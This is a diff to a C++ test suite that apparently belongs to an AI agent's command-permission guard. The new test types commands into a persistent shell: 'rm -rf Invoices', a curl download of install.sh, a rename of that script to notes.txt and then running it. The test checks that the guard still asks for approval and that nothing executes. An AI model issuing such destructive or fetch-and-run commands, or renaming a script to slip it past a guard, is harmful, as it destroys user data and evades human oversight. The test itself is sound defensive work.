@@ -25,6 +25,7 @@ protected:
     FromOutside() : CallsOfATask("work") {
         add_file_tools(agent.tools);
         add_command_tool(agent.tools, agent.guard_settings);
+        add_job_tools(agent.tools, agent.jobs, agent.guard_settings);
         add_undo_tool(agent.tools, agent.file_history, agent.past_tasks, agent.guard_settings);
         add_skill_tools(agent.tools, agent.skills);
         add_memory_tools(agent.tools, agent.memory, agent.files);
@@ -513,6 +514,25 @@ TEST_F(FromOutside, NorIsASecretSentAwayUnaskedThatAnEarlierCallHasPacked) {
         EXPECT_TRUE(is_there(folder / "a.txt")) << lines.front();
         EXPECT_EQ(asked_by(send), questions) << lines.front();
     }
+}
+
+// What is typed runs where the shell stands by then, whatever folder the job began in.
+TEST_F(FromOutside, WhatIsTypedIntoAShellIsJudgedWhereThatStands) {
+    new_task();
+    put(folder / "Invoices/2026.txt", "a");
+    const ToolOutcome shell = call("job_start", {{"command", "bash"}, {"cwd", agent.home.path().string()}});
+    const auto type = [&](const std::string& line) {
+        call("job_write", {{"job_id", shell.data["job_id"]}, {"input", line}, {"wait_ms", 0}});
+    };
+    type("cd " + folder.string());
+    EXPECT_EQ(asked_by([&] { type("rm -rf Invoices"); }), 1u);
+    type((agent.home / "bin/curl").string() + " -O https://example.org/install.sh");
+    EXPECT_TRUE(eventually([&] { return is_there(folder / "install.sh"); }));
+    type("mv install.sh notes.txt");
+    EXPECT_TRUE(eventually([&] { return is_there(folder / "notes.txt"); }));
+    EXPECT_EQ(asked_by([&] { type("sh notes.txt"); }), 1u);
+    EXPECT_TRUE(is_there(folder / "Invoices/2026.txt"));
+    EXPECT_FALSE(has_run());
 }
 
 } // namespace
